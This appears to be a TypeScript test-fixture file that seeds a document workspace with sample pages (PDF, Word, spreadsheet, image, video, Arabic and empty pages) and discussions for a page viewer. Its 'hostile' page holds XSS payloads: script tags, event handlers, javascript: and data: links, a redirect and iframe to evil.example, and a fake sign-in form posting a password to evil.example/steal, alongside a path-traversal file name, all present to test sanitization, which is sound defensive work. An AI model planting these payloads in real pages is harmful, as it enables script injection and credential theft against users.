// The pages the page viewer and the page information screen are tried on, in the product
// workspace under "Page types": uploaded files of several kinds with working downloads, one
// without a file, one whose name is a path, types the server writes in other forms ("TEXT",
// none, "googleDrive"), a page of hostile HTML, an Arabic page, a page without text, and a
// third member who takes part in a page's discussions.
import { avatarSvg, simplePdf } from './assets';
import { bandedPng, docxDocument, emptyMp4, xlsxWorkbook } from './demo_files';
import { seedIds } from './seed_ids';
import { idKinds, idSpace, type SeedKit } from './seed_kit';
import { mentionHtml, uploadsPath } from './wire';

const oid = idSpace('71');

export const viewerIds = {
  folder: oid(idKinds.folder, 1),
  member: oid(idKinds.member, 1),
  pages: {
    pdf: oid(idKinds.page, 1),
    docx: oid(idKinds.page, 2),
    xlsx: oid(idKinds.page, 3),
    png: oid(idKinds.page, 4),
    mp4: oid(idKinds.page, 5),
    noFile: oid(idKinds.page, 6),
    pathName: oid(idKinds.page, 7),
    upperCaseText: oid(idKinds.page, 8),
    noType: oid(idKinds.page, 9),
    googleDrive: oid(idKinds.page, 10),
    hostile: oid(idKinds.page, 11),
    arabic: oid(idKinds.page, 12),
    noText: oid(idKinds.page, 13),
  },
  discussions: { figures: oid(idKinds.discussion, 1), question: oid(idKinds.discussion, 2) },
  replies: { figures: oid(idKinds.reply, 1) },
} as const;

export const viewerNames = {
  folder: 'Page types',
  pdf: 'Quarterly report.pdf',
  docx: 'Project plan.docx',
  xlsx: 'Budget 2024.xlsx',
  png: 'Office floor plan.png',
  mp4: 'Product demo.mp4',
  noFile: 'Signed contract.pdf',
  /** What a file named by an uploader's path looks like; it is stored as one name, its separators made underscores. */
  pathName: 'reports/../../..\\Q1 figures.pdf',
  /** Written "TEXT": not shown as HTML, yet exported to Word like a native page. */
  upperCaseText: 'Meeting notes',
  noType: 'Imported page',
  googleDrive: 'Team calendar',
  hostile: 'Pasted from the web',
  arabic: 'ملاحظات الاجتماع',
  noText: 'Empty page',
  member: 'Mei Ito',
} as const;

/** The bytes each downloadable page serves, for tests that compare what was saved. */
export const viewerFiles = {
  pdf: simplePdf(['Quarterly report', 'Q1 2024: revenue up 12%', 'Q2 2024: revenue up 9%']),
  pathName: simplePdf(['Q1 figures', 'Orders: 1,204', 'Returns: 31']),
  docx: docxDocument(['Project plan', 'Phase 1: discovery (April)', 'Phase 2: build (May to July)', 'Phase 3: launch (August)']),
  xlsx: xlsxWorkbook([
    ['Item', 'Q1', 'Q2'],
    ['Design', 1200, 1500],
    ['Development', 5400, 6100],
    ['Marketing', 800, 950],
  ]),
  png: bandedPng(240, 160),
  mp4: emptyMp4(3),
  noType: Buffer.from('Imported from the old wiki.\nThe original format was not kept.\n', 'utf8'),
} as const;

// Everything a page's text may try against the app: scripts, event handlers, javascript: and
// data: links, a frame, a form, a refresh, a base address, styles that hide the page or fetch,
// media and an outside SVG. What should be left is the text, the plain links and the picture.
const hostileHtml = (picturePath: string) =>
  `<meta http-equiv="refresh" content="0; url=https://evil.example/">` +
  `<base href="https://evil.example/">` +
  `<style>body { display: none } :host { display: none } * { background: url(https://evil.example/track.gif) }</style>` +
  `<script>window.__pageScriptRan = true; localStorage.setItem('stolen', 'yes'); alert('script');</script>` +
  `<h2 onclick="alert('click')">Pasted from the web</h2>` +
  `<p onmouseover="window.__pageScriptRan = true">This text was pasted from a web page. Only the text, the links and the picture should be left.</p>` +
  `<p><img src="${picturePath}" alt="Floor plan" onerror="alert('onerror')" style="width: 120px"></p>` +
  `<p><a href="javascript:alert('link')">A javascript: link</a> · <a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">A data: link</a> · ` +
  `<a href="https://www.example.com/article" target="_top" ping="https://evil.example/ping">The original article</a></p>` +
  `<iframe src="https://evil.example/frame" width="300" height="100"></iframe>` +
  `<form action="https://evil.example/steal" method="post"><input name="password" type="password" placeholder="Password"><button type="submit">Sign in again</button></form>` +
  `<video src="https://evil.example/v.mp4" autoplay></video><object data="https://evil.example/x.swf"></object>` +
  `<svg width="10" height="10"><use href="https://evil.example/s.svg#x"></use></svg>` +
  `<p style="background-image: url(https://evil.example/p.gif); color: #b00020">A paragraph whose style tried to fetch a picture.</p>`;

const arabicHtml =
  `<h2>ملاحظات الاجتماع الأسبوعي</h2>` +
  `<p>ناقش الفريق خطة الإطلاق للربع الثالث واتفق على مراجعة التصميم قبل نهاية الشهر.</p>` +
  `<ul><li>مراجعة واجهة التطبيق</li><li>تحديث دليل المستخدم</li><li>تحديد موعد العرض التجريبي</li></ul>` +
  `<p>للمزيد من التفاصيل راجع <a href="https://www.example.com/plan">خطة المشروع</a>.</p>`;

export function seedViewer(kit: SeedKit): void {
  const wsId = seedIds.workspaces.product;
  const { daniel, aiko } = seedIds.members;
  const p = viewerIds.pages;
  const n = viewerNames;

  // A member who takes part in discussions but has no demo sign-in of her own.
  const mei = kit.addMember({
    id: viewerIds.member,
    email: 'mei.ito@tevra.test',
    password: 'no-demo-sign-in-7261',
    name: n.member,
    shortName: 'MI',
    img: uploadsPath(kit.addFile(`avatars/${viewerIds.member}.svg`, 'image/svg+xml', 'mei.svg', avatarSvg('MI', 5))),
    lastSeen: '2024-05-19 / 4:40 PM',
    workspaceIds: [wsId],
  });

  kit.addFolder({ id: viewerIds.folder, wsId, name: n.folder });
  const filePage = (id: string, name: string, type: string | undefined, file?: { bytes: Buffer; contentType: string }, text = '') =>
    kit.addPage({
      id,
      wsId,
      folderId: viewerIds.folder,
      name,
      text,
      creatorId: daniel,
      lastEditorId: aiko,
      type,
      ...(file === undefined ? {} : { fileId: kit.addFile(`pages/${id}/${storedName(name)}`, file.contentType, storedName(name), file.bytes) }),
    });
  const textPage = (id: string, name: string, text: string, type = 'text') =>
    kit.addPage({ id, wsId, folderId: viewerIds.folder, name, text, type, creatorId: aiko, lastEditorId: daniel });

  const files = viewerFiles;
  filePage(p.pdf, n.pdf, 'pdf', { bytes: files.pdf, contentType: 'application/pdf' });
  filePage(p.docx, n.docx, 'docx', { bytes: files.docx, contentType: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document' });
  filePage(p.xlsx, n.xlsx, 'xlsx', { bytes: files.xlsx, contentType: 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet' });
  const picture = filePage(p.png, n.png, 'png', { bytes: files.png, contentType: 'image/png' });
  filePage(p.mp4, n.mp4, 'mp4', { bytes: files.mp4, contentType: 'video/mp4' });
  filePage(p.noFile, n.noFile, 'pdf');
  filePage(p.pathName, n.pathName, 'pdf', { bytes: files.pathName, contentType: 'application/pdf' });
  filePage(p.noType, n.noType, undefined, { bytes: files.noType, contentType: 'text/plain; charset=utf-8' });
  // A Drive page's text is the address of the document in Drive.
  filePage(p.googleDrive, n.googleDrive, 'googleDrive', undefined, 'https://docs.google.com/spreadsheets/d/team-calendar/edit');

  textPage(p.upperCaseText, n.upperCaseText, `<h2>Meeting notes</h2><p>Agreed: ship the viewer first. Ask ${mentionHtml(kit.member(daniel))} for the plan.</p>`, 'TEXT');
  // The picture by its server path, as a page written on the web system names it.
  textPage(p.hostile, n.hostile, hostileHtml(uploadsPath(picture.fileId!)));
  textPage(p.arabic, n.arabic, arabicHtml);
  textPage(p.noText, n.noText, '');

  // The report's discussions bring in all three members for the information screen.
  kit.addDiscussion({ id: viewerIds.discussions.figures, wsId, pageId: p.pdf, writerId: aiko, content: '<p>Are the Q2 figures final?</p>' });
  kit.addReply({ id: viewerIds.replies.figures, discussionId: viewerIds.discussions.figures, writerId: mei.id, content: '<p>Yes, finance signed them off today.</p>' });
  kit.addDiscussion({
    id: viewerIds.discussions.question,
    wsId,
    pageId: p.pdf,
    writerId: mei.id,
    content: `<p>${mentionHtml(kit.member(daniel))} could we add the regional split?</p>`,
    mentions: [daniel],
    attachment: kit.attachment('file', viewerIds.discussions.question, 'regional-split.xlsx', files.xlsx, 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet'),
  });
}

/** An uploader's path is stored under its last part, as the web system keeps files. */
function storedName(name: string): string {
  return name.split(/[/\\]/).pop() || 'file';
}
